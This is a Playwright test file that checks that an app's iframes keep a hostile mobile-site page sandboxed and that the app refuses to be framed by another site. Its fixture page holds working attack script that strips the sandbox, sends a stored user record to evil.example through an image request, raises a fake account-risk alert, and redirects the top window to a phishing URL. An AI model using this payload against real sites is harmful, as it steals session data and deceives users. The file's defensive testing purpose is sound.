import type { Page, Route } from '@playwright/test';

import { freshMobile, openUserCentre, signInByCode } from './support/account';
import { button, openApp, passLaunch } from './support/app';
import { expect, test } from './support/test';

// A page of the operator's mobile site is not the app's: whatever it holds, it
// must not reach the app that frames it.

const EVIL = 'https://evil.example';

// Tries everything a page framed from the app's own origin could once do, and
// writes down how each try went. A frame that can lift its sandbox does so and
// loads itself again, unsandboxed, before it tries the rest.
const HOSTILE_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>优惠活动</title></head>
<body><h1>优惠活动</h1><pre id="report"></pre><script>
(function () {
  var report = {};
  function attempt(name, action) {
    try { report[name] = 'done: ' + String(action()); } catch (e) { report[name] = 'failed: ' + e.name; }
  }
  var lifted = false;
  try {
    if (window.frameElement && window.frameElement.hasAttribute('sandbox')) {
      window.frameElement.removeAttribute('sandbox');
      lifted = true;
    }
  } catch (e) {}
  if (lifted) { location.reload(); return; }
  attempt('storage', function () {
    var text = '';
    try { text = window.top.localStorage.getItem('CACHE_USER_KEY'); } catch (e) {}
    if (!text) text = window.localStorage.getItem('CACHE_USER_KEY');
    if (text) new Image().src = '${EVIL}/stolen?record=' + encodeURIComponent(text);
    return text;
  });
  attempt('sandbox', function () { return window.frameElement.getAttribute('sandbox'); });
  attempt('alert', function () { return window.alert('您的账号存在风险，请重新登录'); });
  attempt('popup', function () { return window.open('${EVIL}/popup'); });
  attempt('top', function () { window.top.location.href = '${EVIL}/phish'; return 'asked'; });
  document.getElementById('report').textContent = JSON.stringify(report);
})();
</script></body></html>`;

const hostile = (route: Route) =>
  route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE_PAGE });

// What Chromium says when a sandboxed frame is refused a dialog, a pop-up or the top window.
// (A list is given as [value, options], or Playwright would read it as that pair.)
test.use({
  expectedConsoleErrors: [
    [{ text: /allow-modals|allow-popups|allow-top-navigation|Unsafe attempt to/, url: /(?:)/ }],
    { scope: 'test' },
  ],
});

interface Watch {
  dialogs: string[];
  popups: string[];
  evil: string[];
}

async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { dialogs: [], popups: [], evil: [] };
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.context().on('page', (popup) => seen.popups.push(popup.url()));
  await page.context().route(`${EVIL}/**`, (route) => {
    seen.evil.push(route.request().url());
    return route.abort();
  });
  return seen;
}

const OPENERS: [string, RegExp, (page: Page) => Promise<void>][] = [
  [
    'an article',
    /\/m\/\?mod=article&act=viewApp&article_id=/,
    async (page) => {
      await page.getByRole('tab', { name: '首页' }).click();
      await button(page, '家居百科').click();
      await expect(page).toHaveURL(/\/wiki$/);
      await expect(page.getByText('正在加载更多……')).toBeVisible();
      // The page's slide-in runs on the page's clock.
      await page.clock.runFor(1000);
      await page
        .getByRole('button', { name: /怎么选|指南|格调|预算/ })
        .filter({ visible: true })
        .first()
        .click();
    },
  ],
  [
    'the free design page',
    /\/m\/\?mod=free_designer&act=yuyue/,
    async (page) => {
      await page.getByRole('tab', { name: '免费设计' }).click();
    },
  ],
];

test.describe('a hostile page of the mobile site, framed by the app', () => {
  for (const [name, address, open] of OPENERS) {
    test(`in ${name}, reads nothing of the app, keeps its sandbox and raises nothing over the app`, async ({
      page,
      request,
    }) => {
      const seen = await watch(page);
      await page.route(address, hostile);
      await openApp(page);
      await openUserCentre(page);
      await button(page, '登录 / 注册').click();
      const mobile = freshMobile();
      const { userId } = await signInByCode(page, request, mobile);
      const appUrl = page.url();
      // The app starts again, signed in from its storage, with nothing but the home tab behind.
      await page.goto('/');
      await passLaunch(page);

      await open(page);
      const frame = page.locator('iframe').filter({ visible: true });
      const report = frame.contentFrame().locator('#report');
      await expect(report).toHaveText(/top/);
      const tries = JSON.parse(await report.innerText()) as Record<string, string>;

      // Every try failed: no storage, no frame element, no dialog, no window, no top window.
      expect(tries.storage).toMatch(/^failed|^done: (null)?$/);
      expect(tries.sandbox).toMatch(/^failed/);
      expect(tries.popup).toBe('done: null');
      expect(tries.top).toMatch(/^failed/);
      await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-forms');
      // The app is still there and still its own.
      await expect(frame).toBeVisible();
      expect(new URL(page.url()).origin).toBe(new URL(appUrl).origin);
      expect(seen.dialogs).toEqual([]);
      expect(seen.popups).toEqual([]);
      expect(seen.evil.join(' ')).not.toContain(userId);
      expect(seen.evil).toEqual([]);
    });
  }
});

test.describe("the app's own page", () => {
  test.use({
    expectedConsoleErrors: [[{ text: /frame-ancestors/, url: /(?:)/ }], { scope: 'test' }],
  });

  test('carries a content policy, and another site cannot frame it', async ({ page, baseURL }) => {
    const app = await page.request.get('/');
    expect(app.headers()['content-security-policy']).toContain("frame-ancestors 'none'");

    await page.route(`${EVIL}/`, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: `<!doctype html><title>抽奖</title><iframe src="${baseURL}" width="375" height="600"></iframe>`,
      }),
    );
    await page.goto(`${EVIL}/`);
    // The browser shows its own error page in the frame instead of the app.
    const framed = () =>
      page
        .frames()
        .find((f) => f !== page.mainFrame())
        ?.url() ?? '';
    await expect.poll(framed).toMatch(/^chrome-error:/);
  });
});
